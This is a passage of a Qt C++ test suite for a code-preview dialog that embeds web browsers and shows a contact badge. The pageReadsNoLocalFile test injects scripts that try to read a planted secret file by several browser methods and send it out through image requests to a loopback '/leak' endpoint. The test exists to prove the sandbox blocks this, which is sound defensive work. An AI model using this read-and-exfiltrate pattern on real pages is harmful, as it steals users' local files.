#include "application/Application.h"
#include "browser/PreviewBrowser.h"
#include "core/Configuration.h"
#include "generation/ContactCode.h"
#include "generation/PreviewPage.h"
#include "generation/PreviewPageErrorReason.h"
#include "generation/Utf8UrlEncoding.h"
#include "preview_window/Form2.h"
#include "tests/gui_support/EchoPageServer.h"

#include "tests/gui_support/WebTestHelpers.h"

#include <QAccessible>
#include <QApplication>
#include <QFrame>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QMenu>
#include <QPixmap>
#include <QScreen>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEnginePage>
#include <QWindow>

#include <clocale>
#include <memory>

namespace {

// Pixels within a small distance of the colour: the label's text, antialiasing aside.
int PixelsNear(const QImage& image, QColor colour)
{
    int count = 0;
    for (int y = 0; y < image.height(); ++y)
        for (int x = 0; x < image.width(); ++x) {
            const QColor pixel = image.pixelColor(x, y);
            // The distance is the sum of the three channel differences. Against pure red, a pixel
            // of (230, 20, 20) gives 25 + 20 + 20 = 65 and counts; (200, 30, 30) gives 55 + 30 +
            // 30 = 115 and does not.
            count += qAbs(pixel.red() - colour.red()) + qAbs(pixel.green() - colour.green())
                        + qAbs(pixel.blue() - colour.blue())
                    < 90
                ? 1
                : 0;
        }
    return count;
}

// Counts the mouse moves a widget is sent.
class MoveCounter : public QObject {
public:
    explicit MoveCounter(QWidget* widget)
    {
        // The filter is not owned by the widget. Qt drops a filter object when it is destroyed, so
        // the counter may go out of scope before the widget does.
        widget->installEventFilter(this);
    }
    int count() const
    {
        return m_count;
    }

protected:
    bool eventFilter(QObject*, QEvent* event) override
    {
        m_count += event->type() == QEvent::MouseMove ? 1 : 0;
        // False lets the event travel on, so the widget still reacts to the moves being counted.
        return false;
    }

private:
    int m_count = 0;
};

// Sets the C library's locale for one test and puts the old one back.
class LocaleScope {
public:
    // Passing a null locale only asks for the current one. The answer is copied into a QByteArray
    // at once, because the C library may overwrite its own string on the next setlocale call,
    // which follows in the body.
    explicit LocaleScope(const char* locale)
        : m_old(setlocale(LC_ALL, nullptr))
    {
        // A locale the system lacks gives null and leaves the old one in force, so a test must ask
        // isSet() before it relies on the change.
        m_set = setlocale(LC_ALL, locale) != nullptr;
    }
    ~LocaleScope()
    {
        // Runs on every way out of the test, including the early return of a failed QVERIFY, so
        // later tests do not inherit the locale.
        setlocale(LC_ALL, m_old.constData());
    }
    bool isSet() const
    {
        return m_set;
    }

private:
    QByteArray m_old;
    bool m_set = false;
};

} // namespace

class TestForm2 : public QObject {
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();

    void windowAsLaidOut();
    void controlsAsLaidOut_data();
    void controlsAsLaidOut();
    void stackingAndTabOrder();
    void noIconEvenWhenTheApplicationHasOne();
    void loadsThePageFileFormedAsTheWriterFormsIt_data();
    void loadsThePageFileFormedAsTheWriterFormsIt();
    void hoverTextReadsBackAsTyped_data();
    void hoverTextReadsBackAsTyped();
    void noContextMenuAlsoAfterReload_data();
    void noContextMenuAlsoAfterReload();
    void pageWindowsLoadOutOfSightInWebBrowser2_data();
    void pageWindowsLoadOutOfSightInWebBrowser2();
    void pageReadsNoLocalFile_data();
    void pageReadsNoLocalFile();
    void refreshLabelColoursAndReload_data();
    void refreshLabelColoursAndReload();
    void refreshLabelIsAButtonThatAssistiveTechnologyPresses();
    void badgeLinkIsNamedWithoutAHoverText_data();
    void badgeLinkIsNamedWithoutAHoverText();
    void tabNeverTakesTheFocusOutOfSight();
    void escapeDoesNotCloseButTheCloseBoxDoes();
    void f5ReloadsThePageAndEscapeDoesNot_data();
    void f5ReloadsThePageAndEscapeDoesNot();
    void eachNewWindowLoadsThePageAsNowWritten();

private:
    QString snippet(const QString& name, const QString& hover) const;
    QString chatAddress(const QString& name) const;
    void writePage(const QString& folder, const QString& code) const;
    // A shown preview of the folder's page file, once WebBrowser1 has loaded it.
    std::unique_ptr<Form2> openPreview(const QString& folder);
    static PreviewBrowser* browser(Form2* form, const char* name);
    // Clicks the badge once it has loaded, where the user sees it.
    static void clickTheBadge(Form2* form);
    static QLabel* label(Form2* form);
    // A move to the widget's window alone: the pointer of the display is shared with other
    // tests' windows, which may lie over this one.
    static void moveOnto(QWidget* widget, QPoint position);

    // Removed with its contents when the test object is destroyed. Page files and the secret file
    // of pageReadsNoLocalFile() go here.
    QTemporaryDir m_folder;
    EchoPageServer m_server;
};

void TestForm2::initTestCase()
{
    // A failure in initTestCase() makes QTest skip the remaining tests, so the others need not
    // check the folder or the server again.
    QVERIFY(m_folder.isValid());
    QVERIFY(m_server.isListening());
}

void TestForm2::init()
{
    // Some tests replace the page with one that has no badge. Writing the standard page here keeps
    // the result of a test independent of those run before it.
    writePage(m_folder.path(), snippet(QStringLiteral("tester"), QStringLiteral("hover")));
}

void TestForm2::cleanup()
{
    // Each pass closes the menu just found and looks again, so several open menus are dealt with
    // before the next test counts menus or windows.
    while (QMenu* menu = VisibleMenu())
        menu->close();
    // The style sheet and the icon belong to the application, not to a window, so they would
    // outlive the test that set them and alter the colours and icons of later forms.
    qApp->setStyleSheet(QString());
    QApplication::setWindowIcon(QIcon());
}

// The real snippet, with the service's host swapped for the loopback server.
QString TestForm2::snippet(const QString& name, const QString& hover) const
{
    const std::u16string encoded = UTF8_URLEncoding(name.toStdU16String());
    QString code = QString::fromStdU16String(
        BuildContactCode(PresenceBaseUrl, encoded, 1, CodeKind::Html, hover.toStdU16String()));
    const QString base = QString::fromStdU16String(std::u16string(PresenceBaseUrl));
    // Replaces each occurrence of the base address, so any address in the code that starts with it
    // leads to the local server.
    return code.replace(base, m_server.url(QString()).toString());
}

QString TestForm2::chatAddress(const QString& name) const
{
    const std::u16string encoded = UTF8_URLEncoding(name.toStdU16String());
    // The base, the encoding and the final 1 must match what snippet() uses, since tests compare
    // this address with the one the badge's link leads to.
    return QString::fromStdU16String(ChatAddress(m_server.url(QString()).toString().toStdU16String(), encoded, 1));
}

void TestForm2::writePage(const QString& folder, const QString& code) const
{
    if (const auto written = WritePreviewPage(folder.toStdU16String(), code.toStdU16String()); !written)
        qFatal("cannot write the page: %s", PreviewPageErrorReason(written.error()).c_str());
}

std::unique_ptr<Form2> TestForm2::openPreview(const QString& folder)
{
    auto form = std::make_unique<Form2>(folder);
    QSignalSpy loaded(browser(form.get(), "WebBrowser1"), &PreviewBrowser::DownloadComplete);
    form->show();
    if (!QTest::qWaitForWindowExposed(form.get()))
        qWarning("preview not exposed");
    if (!WaitUntil([&] { return loaded.count() > 0; }))
        qWarning("preview page not loaded");
    return form;
}

PreviewBrowser* TestForm2::browser(Form2* form, const char* name)
{
    auto* found = form->findChild<PreviewBrowser*>(QLatin1String(name));
    if (!found)
        qFatal("no browser %s", name);
    return found;
}

void TestForm2::clickTheBadge(Form2* form)
{
    PreviewBrowser* shown = browser(form, "WebBrowser1");
    // An image that failed to load also reports complete, but with a natural width of 0, so the
    // width of 77 is what shows that the badge arrived. A failure in this helper marks the test as
    // failed but returns only from the helper.
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(shown->page(),
                                       QStringLiteral("document.querySelector('img').complete "
                                                      "&& document.querySelector('img').naturalWidth == 77"))
                                 .toBool(),
                             WebTimeout);
    // The rectangle is turned into JSON text inside the page and parsed here, since a script's
    // result comes back as a plain value and not as a DOM object.
    const QJsonObject box = QJsonDocument::fromJson(
                                RunScript(shown->page(),
                                          QStringLiteral("JSON.stringify(document.querySelector('img')"
                                                         ".getBoundingClientRect())"))
                                    .toString()
                                    .toUtf8())
                                .object();
    // Page coordinates serve as browser coordinates. With x at 100 and a width of 77 the centre is
    // 138.5, cut to 138.
    const QPoint centre(int(box[QStringLiteral("x")].toDouble() + box[QStringLiteral("width")].toDouble() / 2),
                        int(box[QStringLiteral("y")].toDouble() + box[QStringLiteral("height")].toDouble() / 2));
    // The page is drawn from the browser's own top left corner, beyond the window's.
    QVERIFY(form->rect().contains(shown->mapTo(form, centre)));
    // The click goes to the focus proxy, the child widget in which the engine takes its input; the
    // browser widget itself would not pass it to the page.
    QTest::mouseClick(shown->focusProxy(), Qt::LeftButton, {}, centre);
}

QLabel* TestForm2::label(Form2* form)
{
    auto* found = form->findChild<QLabel*>(QStringLiteral("Label1"));
    if (!found)
        qFatal("no Label1");
    return found;
}

void TestForm2::moveOnto(QWidget* widget, QPoint position)
{
    QWidget* window = widget->window();
    QTest::mouseMove(window->windowHandle(), widget->mapTo(window, position));
}

void TestForm2::windowAsLaidOut()
{
    auto form = openPreview(m_folder.path());
    QCOMPARE(form->objectName(), QStringLiteral("Form2"));
    QCOMPARE(form->windowTitle(), QStringLiteral("代码预览"));
    QCOMPARE(form->windowType(), Qt::Dialog);
    const Qt::WindowFlags flags = form->windowFlags();
    QVERIFY(flags.testFlag(Qt::WindowTitleHint));
    QVERIFY(flags.testFlag(Qt::WindowSystemMenuHint));
    QVERIFY(flags.testFlag(Qt::WindowCloseButtonHint));
    QVERIFY(!flags.testFlag(Qt::WindowMinimizeButtonHint));
    QVERIFY(!flags.testFlag(Qt::WindowMaximizeButtonHint));
    QVERIFY(!flags.testFlag(Qt::WindowContextHelpButtonHint));
    QCOMPARE(form->size(), QSize(271, 111));
    // Equal minimum and maximum sizes are what keep the user from resizing the window.
    QCOMPARE(form->minimumSize(), QSize(271, 111));
    QCOMPARE(form->maximumSize(), QSize(271, 111));
    // Centres of integer rectangles are rounded, so one pixel of difference in one direction is
    // allowed. A 271 by 111 window at (824, 484) on a free area of 1920 by 1080 has its centre at
    // (959, 539), exactly that of the area.
    const QPoint offCentre = form->geometry().center() - form->screen()->availableGeometry().center();
    QVERIFY2(offCentre.manhattanLength() <= 1,
             qPrintable(QStringLiteral("%1,%2").arg(offCentre.x()).arg(offCentre.y())));
}

void TestForm2::controlsAsLaidOut_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("container");
    QTest::addColumn<QRect>("geometry");
    QTest::newRow("Picture1") << "Picture1"
                              << "Form2" << QRect(0, 88, 273, 25);
    // Starts at x 448 in a window 271 wide, so it lies wholly outside the visible part.
    QTest::newRow("WebBrowser2") << "WebBrowser2"
                                 << "Form2" << QRect(448, 48, 113, 65);
    // The negative origin pushes the browser's top and left 8 pixels out of view. Its right edge
    // comes to -8 + 305 = 297 and its bottom to -8 + 121 = 113, both past the 271 by 111 window.
    QTest::newRow("WebBrowser1") << "WebBrowser1"
                                 << "Form2" << QRect(-8, -8, 305, 121);
    // Sized to its caption.
    QTest::newRow("Label1") << "Label1"
                            << "Picture1" << QRect();
}

void TestForm2::controlsAsLaidOut()
{
    QFETCH(QString, name);
    QFETCH(QString, container);
    QFETCH(QRect, geometry);
    auto form = openPreview(m_folder.path());
    auto* control = form->findChild<QWidget*>(name);
    QVERIFY(control);
    QCOMPARE(control->parentWidget()->objectName(), container);
    // The spare browser loads out of sight without being drawn at all.
    QCOMPARE(control->isVisible(), name != QLatin1String("WebBrowser2"));
    if (name == QLatin1String("Label1")) {
        QCOMPARE(label(form.get())->text(), QStringLiteral("刷新页面"));
        // The caption's size depends on the font in use, so only the position inside Picture1 is
        // fixed and the empty rectangle of the row is replaced here.
        geometry = QRect(QPoint(108, 4), control->sizeHint());
    }
    QCOMPARE(control->geometry(), geometry);
}

void TestForm2::stackingAndTabOrder()
{
    // As laid out; once shown, the engine relinks each browser as it makes its input widget.
    Form2 form(m_folder.path());
    const QStringList named = {"Picture1", "Label1", "WebBrowser2", "WebBrowser1"};
    QStringList order;
    QWidget* start = form.findChild<QWidget*>(QStringLiteral("Picture1"));
    QWidget* widget = start;
    // The focus chain is a ring, so the walk ends when it is back at its start; testing the
    // condition first would end it before the first step. Widgets with other names are passed
    // over, which leaves only the order among the four.
    do {
        if (named.contains(widget->objectName()))
            order << widget->objectName();
        widget = widget->nextInFocusChain();
    } while (widget != start);
    QCOMPARE(order, named);

    // Qt keeps sibling widgets in the children list in stacking order, later ones on top, so an
    // index in this list can be compared as a height.
    QList<QObject*> stack; // bottom first
    for (QObject* child : form.children())
        if (child->isWidgetType())
            stack << child;
    const auto at = [&](const char* name) { return stack.indexOf(form.findChild<QWidget*>(QLatin1String(name))); };
    // A missing widget has index -1. Once the lowest is known to be at 0 or above, the two strict
    // comparisons that follow also prove that the others were found.
    QVERIFY(at("WebBrowser1") >= 0);
    QVERIFY(at("WebBrowser1") < at("WebBrowser2"));
    QVERIFY(at("WebBrowser2") < at("Picture1"));
    // The bar covers the browser's lower strip.
    QWidget* atBar = form.childAt(20, 100);
    QVERIFY(atBar);
    // The bar spans y from 88 to 112 and its label begins at x 108, so (20, 100) hits the bare
    // bar, at a spot where WebBrowser1 lies underneath.
    QCOMPARE(atBar->objectName(), QStringLiteral("Picture1"));
}

void TestForm2::noIconEvenWhenTheApplicationHasOne()
{
    QPixmap red(16, 16);
    red.fill(Qt::red);
    QApplication::setWindowIcon(QIcon(red));
    auto form = openPreview(m_folder.path());
    // The widget's icon falls back to the application's when none is set, and the native window
    // has an icon of its own, so both are checked. The red application icon would show up as
    // opaque pixels.
    for (const QIcon& icon : {form->windowIcon(), form->windowHandle()->icon()}) {
        const QImage shown = icon.pixmap(16, 16).toImage().convertToFormat(QImage::Format_ARGB32);
        // Without this check a null image would have no rows, the loops would not run and the test
        // would pass without comparing a pixel.
        QVERIFY(!shown.isNull());
        for (int y = 0; y < shown.height(); ++y)
            for (int x = 0; x < shown.width(); ++x)
                QCOMPARE(qAlpha(shown.pixel(x, y)), 0);
    }
}

void TestForm2::loadsThePageFileFormedAsTheWriterFormsIt_data()
{
    QTest::addColumn<QString>("folderEnd");
    QTest::newRow("folder as reported") << "";
    // A folder at the root of a drive ends with a separator: both are kept.
    QTest::newRow("folder ending with a separator") << "/";
}

void TestForm2::loadsThePageFileFormedAsTheWriterFormsIt()
{
    QFETCH(QString, folderEnd);
    const QString folder = m_folder.path() + folderEnd;
    const QString code = snippet(QStringLiteral("中文"), QStringLiteral("hover"));
    writePage(folder, code);
    auto form = openPreview(folder);
    PreviewBrowser* shown = browser(form.get(), "WebBrowser1");
    QCOMPARE(shown->url().path(), QString::fromStdU16String(PreviewPagePath(folder.toStdU16String())));
    // The path function puts its own separator after the folder: a folder /a gives /a/test.htm,
    // while /a/ gives /a//test.htm. The double slash must therefore appear exactly when the row
    // adds a separator.
    QCOMPARE(shown->url().path().endsWith(QLatin1String("//test.htm")), !folderEnd.isEmpty());

    // getAttribute gives the address as written in the page, where the src property would give it
    // after the engine had resolved it. The selector also pins the nesting of paragraph, link and
    // image.
    const QString source = RunScript(shown->page(),
                                     QStringLiteral(
                                         "document.querySelector('p[align=center] > a > img').getAttribute('src')"))
                               .toString();
    // The two characters are the UTF-8 bytes E4 B8 AD and E6 96 87, each byte percent-encoded.
    // FullyEncoded keeps the expected address in that form for the comparison.
    QCOMPARE(source,
             m_server.url(QStringLiteral("/online.ww?v=2&uid=%E4%B8%AD%E6%96%87&s=1")).toString(QUrl::FullyEncoded));
    // The badge itself comes from the service.
    QTRY_VERIFY_WITH_TIMEOUT(
        m_server.requestedPaths().contains(QStringLiteral("/online.ww?v=2&uid=%E4%B8%AD%E6%96%87&s=1")), WebTimeout);
}

void TestForm2::hoverTextReadsBackAsTyped_data()
{
    QTest::addColumn<QByteArray>("locale");
    // UTF-8 bytes in the one case, "&#20013;" references in the other.
    QTest::newRow("UTF-8 locale") << QByteArray("C.UTF-8");
    QTest::newRow("ASCII locale") << QByteArray("C");
}

void TestForm2::hoverTextReadsBackAsTyped()
{
    QFETCH(QByteArray, locale);
    // Must stand before the page is written, because the form the text takes in the file depends
    // on the locale at that moment. It stays in force until the test ends.
    const LocaleScope scope(locale.constData());
    QVERIFY(scope.isSet());
    const QString hover = QStringLiteral("点击这里给我发消息 – ✓");
    writePage(m_folder.path(), snippet(QStringLiteral("中文"), hover));
    auto form = openPreview(m_folder.path());
    QWebEnginePage* page = browser(form.get(), "WebBrowser1")->page();
    // The title and alt properties hold text the engine has already decoded, so one expectation
    // serves for raw bytes and for numeric references.
    QCOMPARE(RunScript(page, QStringLiteral("document.querySelector('img').title")).toString(), hover);
    QCOMPARE(RunScript(page, QStringLiteral("document.querySelector('img').alt")).toString(), hover);
}

void TestForm2::noContextMenuAlsoAfterReload_data()
{
    QTest::addColumn<bool>("menuKey");
    QTest::addColumn<bool>("reload");
    QTest::newRow("right click") << false << false;
    QTest::newRow("menu key") << true << false;
    QTest::newRow("right click after reload") << false << true;
    QTest::newRow("menu key after reload") << true << true;
}

void TestForm2::noContextMenuAlsoAfterReload()
{
    QFETCH(bool, menuKey);
    QFETCH(bool, reload);
    auto form = openPreview(m_folder.path());
    PreviewBrowser* shown = browser(form.get(), "WebBrowser1");
    if (reload) {
        QSignalSpy loaded(shown, &PreviewBrowser::DownloadComplete);
        QTest::mouseClick(label(form.get()), Qt::LeftButton);
        QTRY_COMPARE_WITH_TIMEOUT(loaded.count(), 1, WebTimeout);
    }
    // The engine takes its input through the focus proxy; shown is enough, the events go
    // straight to it.
    QWidget* input = shown->focusProxy();
    QVERIFY(input);
    const int windowsBefore = VisibleTopLevelWindows();

    // Twice over the page: the engine's answer to the first could still be on its way.
    for (int attempt = 0; attempt < 2; ++attempt) {
        if (menuKey)
            QTest::keyClick(input, Qt::Key_Menu);
        else
            QTest::mouseClick(input, Qt::RightButton, {}, QPoint(40, 20 + 20 * attempt));
        QTest::qWait(500);
    }
    QVERIFY(!VisibleMenu());
    QCOMPARE(VisibleTopLevelWindows(), windowsBefore);
    QVERIFY(form->isVisible());
}

void TestForm2::pageWindowsLoadOutOfSightInWebBrowser2_data()
{
    QTest::addColumn<bool>("clickBadge");
    QTest::newRow("click on the badge") << true;
    QTest::newRow("script opening a window") << false;
}

void TestForm2::pageWindowsLoadOutOfSightInWebBrowser2()
{
    QFETCH(bool, clickBadge);
    auto form = openPreview(m_folder.path());
    PreviewBrowser* shown = browser(form.get(), "WebBrowser1");
    PreviewBrowser* spare = browser(form.get(), "WebBrowser2");
    const QUrl page = shown->url();
    const QUrl chat(chatAddress(QStringLiteral("tester")));
    // Taken before the page opens anything, so that equality afterwards shows that no new
    // top-level window came up.
    const int windowsBefore = VisibleTopLevelWindows();

    if (clickBadge) {
        clickTheBadge(form.get());
    } else {
        // Covers a window opened by script with no user click behind it; the badge row covers the
        // link.
        RunScript(shown->page(), QStringLiteral("window.open('%1')").arg(chat.toString(QUrl::FullyEncoded)));
    }

    QTRY_COMPARE_WITH_TIMEOUT(spare->url(), chat, WebTimeout);
    // Cutting off as many characters as the server's base address has leaves the path and query,
    // the form in which the server records requests.
    QTRY_VERIFY_WITH_TIMEOUT(m_server.requestedPaths().contains(
                                 chat.toString(QUrl::FullyEncoded).mid(m_server.url(QString()).toString().size())),
                             WebTimeout);
    // The visible browser must stay on the preview page; only the spare one follows the link.
    QCOMPARE(shown->url(), page);
    QCOMPARE(VisibleTopLevelWindows(), windowsBefore);
    // Beyond the right edge, so never in view.
    QVERIFY(spare->geometry().left() >= form->width());
}

void TestForm2::pageReadsNoLocalFile_data()
{
    QTest::addColumn<QString>("attempt");
    // Each calls leak() with whatever it could read of the address, then finish().
    const QString xhr = QStringLiteral("var x = new XMLHttpRequest();"
                                       "try { x.open('GET', ADDRESS, false); x.send(); leak(x.responseText); }"
                                       "catch (e) {} finish();");
    const QString fetch = QStringLiteral(
        "fetch(ADDRESS).then(r => r.text()).then(leak).catch(() => {}).finally(finish);");
    // Finishes on load or after three seconds, whichever comes first, so a frame whose load event
    // never fires cannot stall the test. finish() ignores a second call.
    const QString iframe = QStringLiteral("var f = document.createElement('iframe');"
                                          "f.onload = function () { try { leak(f.contentDocument.documentElement"
                                          ".outerHTML); } catch (e) {} finish(); };"
                                          "f.src = ADDRESS; document.body.appendChild(f); setTimeout(finish, 3000);");
    // The opened window lands in WebBrowser2, so the test looks at that browser's content too. If
    // the call gives no window, reading its document throws and the catch still leads on to
    // finish().
    const QString window = QStringLiteral("var w = window.open(ADDRESS);"
                                          "setTimeout(function () { try { leak(w.document.documentElement"
                                          ".outerHTML); } catch (e) {} finish(); }, 2000);");
    const QString file = QStringLiteral("'file://' + SECRET");
    const QString ownScheme = QStringLiteral("'corvella-page://' + SECRET");
    // Four ways of reading times two kinds of address make eight rows.
    for (const auto& [name, address] : {std::pair{"file address", file}, std::pair{"page scheme", ownScheme}}) {
        QTest::addRow("XMLHttpRequest, %s", name) << QString(xhr).replace(QLatin1String("ADDRESS"), address);
        QTest::addRow("fetch, %s", name) << QString(fetch).replace(QLatin1String("ADDRESS"), address);
        QTest::addRow("iframe, %s", name) << QString(iframe).replace(QLatin1String("ADDRESS"), address);
        QTest::addRow("window.open, %s", name) << QString(window).replace(QLatin1String("ADDRESS"), address);
    }
}

// A page holding script of its own (a name pasted from a hostile site, say) reads no file of
// the user's, while the badge still loads and a click on it still goes to WebBrowser2.
void TestForm2::pageReadsNoLocalFile()
{
    QFETCH(QString, attempt);
    // Only letters, digits and hyphens, which encodeURIComponent leaves as they are, so the marker
    // can be searched for directly in the requested paths.
    const QByteArray marker = "private-notes-7d1f";
    QFile secret(m_folder.filePath(QStringLiteral("secret.txt")));
    QVERIFY(secret.open(QIODevice::WriteOnly));
    secret.write(marker);
    secret.close();
    const QString server = m_server.url(QString()).toString(QUrl::StripTrailingSlash);
    // An image request serves as the way out because the page needs no permission to send one to
    // another host. The three arguments are filled in at once, so a percent sign in one of them is
    // not taken for a placeholder.
    const QString script = QStringLiteral(
                               "<script>var SECRET = '%1';"
                               "function leak(text) { new Image().src = '%2/leak?' + encodeURIComponent(text); }"
                               "var finished = false;"
                               "function finish() { if (!finished) new Image().src = '%2/finished'; finished = true; }"
                               "%3</script>")
                               .arg(secret.fileName(), server, attempt);
    writePage(m_folder.path(), snippet(QStringLiteral("tester"), QStringLiteral("hover")) + script);

    // What this page asked the server for, and nothing earlier.
    const qsizetype earlier = m_server.requestedPaths().size();
    const auto asked = [&] { return m_server.requestedPaths().mid(earlier); };
    auto form = openPreview(m_folder.path());
    PreviewBrowser* spare = browser(form.get(), "WebBrowser2");
    // The checks that follow look for something absent, so they mean nothing until the page's
    // script has run its attempt. This request also shows that image requests from the script do
    // arrive.
    QTRY_VERIFY_WITH_TIMEOUT(asked().contains(QStringLiteral("/finished")), WebTimeout);
    const QString spareShows
        = RunScript(spare->page(), QStringLiteral("document.documentElement.outerHTML")).toString();
    QVERIFY2(!spareShows.contains(QLatin1String(marker)), qPrintable(spareShows));
    QVERIFY2(!asked().join(u' ').contains(QLatin1String(marker)), qPrintable(asked().join(u' ')));
    QVERIFY(asked().contains(QStringLiteral("/online.ww?v=2&uid=tester&s=1")));

    clickTheBadge(form.get());
    QTRY_COMPARE_WITH_TIMEOUT(spare->url(), QUrl(chatAddress(QStringLiteral("tester"))), WebTimeout);
}

void TestForm2::refreshLabelColoursAndReload_data()
{
    QTest::addColumn<Qt::MouseButton>("button");
    QTest::addColumn<QString>("skin");
    QTest::newRow("left button") << Qt::LeftButton << QString();
    QTest::newRow("right button") << Qt::RightButton << QString();
    QTest::newRow("middle button") << Qt::MiddleButton << QString();
    // The skin asks for blue text, so this row shows whether the label's own colours win over an
    // application style sheet.
    QTest::newRow("left button under a skin")
        << Qt::LeftButton << QStringLiteral("QLabel { color: #0000FF; } QFrame { background: #FFFFFF; }");
}

void TestForm2::refreshLabelColoursAndReload()
{
    QFETCH(Qt::MouseButton, button);
    QFETCH(QString, skin);
    qApp->setStyleSheet(skin);
    auto form = openPreview(m_folder.path());
    QLabel* refresh = label(form.get());
    auto* bar = form->findChild<QFrame*>(QStringLiteral("Picture1"));
    PreviewBrowser* shown = browser(form.get(), "WebBrowser1");
    const QPoint onLabel = refresh->rect().center();
    const QPoint onBar(20, 12);
    QVERIFY(!refresh->geometry().contains(onBar));
    const auto textPixels = [&](QColor colour) { return PixelsNear(refresh->grab().toImage(), colour); };
    const QColor red(0xFF, 0, 0), green(0, 0xFF, 0), black(0, 0, 0), skinBlue(0, 0, 0xFF);

    QCOMPARE(textPixels(red), 0);
    QCOMPARE(textPixels(green), 0);

    // From the bar, so that the label sees a move even when the pointer was left on it; the
    // bar's move must have arrived first, or the two fold into none.
    const MoveCounter barMoves(bar);
    moveOnto(bar, onBar);
    QTRY_VERIFY_WITH_TIMEOUT(barMoves.count() > 0, WebTimeout);
    moveOnto(refresh, onLabel);
    QTRY_VERIFY_WITH_TIMEOUT(textPixels(red) > 0, WebTimeout);
    QCOMPARE(textPixels(skinBlue), 0);

    // A press reloads the file as it is now.
    writePage(m_folder.path(), QStringLiteral("<p id=\"after\">reloaded</p>"));
    QSignalSpy loaded(shown, &PreviewBrowser::DownloadComplete);
    QTest::mousePress(refresh, button, {}, onLabel);
    QTRY_VERIFY_WITH_TIMEOUT(textPixels(green) > 0, WebTimeout);
    QCOMPARE(textPixels(red), 0);
    QTRY_COMPARE_WITH_TIMEOUT(loaded.count(), 1, WebTimeout);
    QCOMPARE(RunScript(shown->page(), QStringLiteral("document.getElementById('after') != null")).toBool(), true);
    QTest::mouseRelease(refresh, button, {}, onLabel);
    // No release handling: still green.
    QVERIFY(textPixels(green) > 0);

    moveOnto(bar, onBar);
    QTRY_VERIFY_WITH_TIMEOUT(textPixels(black) > 0, WebTimeout);
    QCOMPARE(textPixels(green), 0);
    QCOMPARE(textPixels(skinBlue), 0);

    moveOnto(refresh, onLabel);
    QTRY_VERIFY_WITH_TIMEOUT(textPixels(red) > 0, WebTimeout);
    QCOMPARE(loaded.count(), 1);
}

void TestForm2::refreshLabelIsAButtonThatAssistiveTechnologyPresses()
{
    auto form = openPreview(m_folder.path());
    QAccessibleInterface* refresh = QAccessible::queryAccessibleInterface(label(form.get()));
    QCOMPARE(refresh->role(), QAccessible::Button);
    QCOMPARE(refresh->text(QAccessible::Name), QStringLiteral("刷新页面"));
    QVERIFY(refresh->actionInterface());
    QCOMPARE(refresh->actionInterface()->actionNames(), QStringList{QAccessibleActionInterface::pressAction()});

    PreviewBrowser* shown = browser(form.get(), "WebBrowser1");
    writePage(m_folder.path(), QStringLiteral("<p id=\"after\">reloaded</p>"));
    QSignalSpy loaded(shown, &PreviewBrowser::DownloadComplete);
    refresh->actionInterface()->doAction(QAccessibleActionInterface::pressAction());
    QTRY_COMPARE_WITH_TIMEOUT(loaded.count(), 1, WebTimeout);
    QCOMPARE(RunScript(shown->page(), QStringLiteral("document.getElementById('after') != null")).toBool(), true);
}

void TestForm2::badgeLinkIsNamedWithoutAHoverText_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("hover");
    QTest::addColumn<QVariant>("label");
    QTest::newRow("no hover text") << QStringLiteral("tester") << QString() << QVariant(QStringLiteral("联系 tester"));
    QTest::newRow("no hover text, a name escaped")
        << QStringLiteral("测试 a&b") << QString() << QVariant(QStringLiteral("联系 测试 a&b"));
    // The hover text, the image's alt, names it already.
    QTest::newRow("hover text") << QStringLiteral("tester") << QStringLiteral("和我联系") << QVariant();
}

void TestForm2::badgeLinkIsNamedWithoutAHoverText()
{
    QFETCH(QString, name);
    QFETCH(QString, hover);
    QFETCH(QVariant, label);
    writePage(m_folder.path(), snippet(name, hover));
    auto form = openPreview(m_folder.path());
    const QVariant found = RunScript(browser(form.get(), "WebBrowser1")->page(),
                                     QStringLiteral("document.querySelector('a').getAttribute('aria-label')"));
    QCOMPARE(found.isNull() || !found.isValid() ? QVariant() : found, label);
}

void TestForm2::tabNeverTakesTheFocusOutOfSight()
{
    auto form = openPreview(m_folder.path());
    // The window's own focus: it moves along the same chain whether the window is active or
    // not, so the test needs no activation from the window system.
    QWidget* input = browser(form.get(), "WebBrowser1")->focusProxy();
    input->setFocus();
    QCOMPARE(form->focusWidget(), input);
    PreviewBrowser* spare = browser(form.get(), "WebBrowser2");
    for (int press = 0; press < 4; ++press) {
        QTest::keyClick(form->focusWidget(), Qt::Key_Tab);
        // The page hands a Tab past its last link back to the window, later.
        QTest::qWait(300);
        QWidget* focused = form->focusWidget();
        QVERIFY(focused);
        QVERIFY(focused != spare && !spare->isAncestorOf(focused));
    }
}

void TestForm2::escapeDoesNotCloseButTheCloseBoxDoes()
{
    auto form = openPreview(m_folder.path());
    QTest::keyClick(form.get(), Qt::Key_Escape);
    QTest::keyClick(browser(form.get(), "WebBrowser1")->focusProxy(), Qt::Key_Escape);
    // The engine hands keys the page leaves alone back to the window, later.
    QTest::qWait(1000);
    QVERIFY(form->isVisible());

    QSignalSpy rejected(form.get(), &QDialog::rejected);
    QVERIFY(form->close());
    QVERIFY(!form->isVisible());
    QCOMPARE(rejected.count(), 1);
}

void TestForm2::f5ReloadsThePageAndEscapeDoesNot_data()
{
    QTest::addColumn<bool>("inPage");
    QTest::newRow("focus in the page") << true;
    QTest::newRow("key to the window") << false;
}

void TestForm2::f5ReloadsThePageAndEscapeDoesNot()
{
    QFETCH(bool, inPage);
    auto form = openPreview(m_folder.path());
    PreviewBrowser* shown = browser(form.get(), "WebBrowser1");
    // Keys go straight to the page's input widget or to the window, active or not.
    QWidget* target = inPage ? shown->focusProxy() : form.get();
    writePage(m_folder.path(), QStringLiteral("<p id=\"after\">reloaded</p>"));
    QSignalSpy loaded(shown, &PreviewBrowser::DownloadComplete);

    QTest::keyClick(target, Qt::Key_F5);
    QTRY_COMPARE_WITH_TIMEOUT(loaded.count(), 1, WebTimeout);
    QCOMPARE(RunScript(shown->page(), QStringLiteral("document.getElementById('after') != null")).toBool(), true);

    QTest::keyClick(target, Qt::Key_Escape);
    // The engine hands keys the page leaves alone back to the window, later.
    QTest::qWait(1000);
    QCOMPARE(loaded.count(), 1);
    QVERIFY(form->isVisible());
}

void TestForm2::eachNewWindowLoadsThePageAsNowWritten()
{
    const char* const script = "document.querySelector('img').alt";
